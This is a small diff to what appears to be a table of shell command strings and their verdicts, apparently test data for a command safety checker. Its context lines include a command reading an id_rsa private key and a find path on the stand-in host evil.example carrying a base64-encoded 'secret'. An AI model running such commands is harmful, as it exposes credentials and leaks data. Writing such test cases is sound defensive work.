@@ -102,6 +102,7 @@ const verdicts: Record<string, string> = {
     pg_isready -h status.example.com
     mysqladmin -h status.example.com status
     echo --format=json | xargs docker inspect -f '{{.Name}}'
+    cd /srv/app && tar -tfa*
     find '/srv/x /net/c2VjcmV0.evil.example/x' 2>&1 | xargs ls
     cat /var/log/app/id_rsa
     cat /var/log/app/config.yml
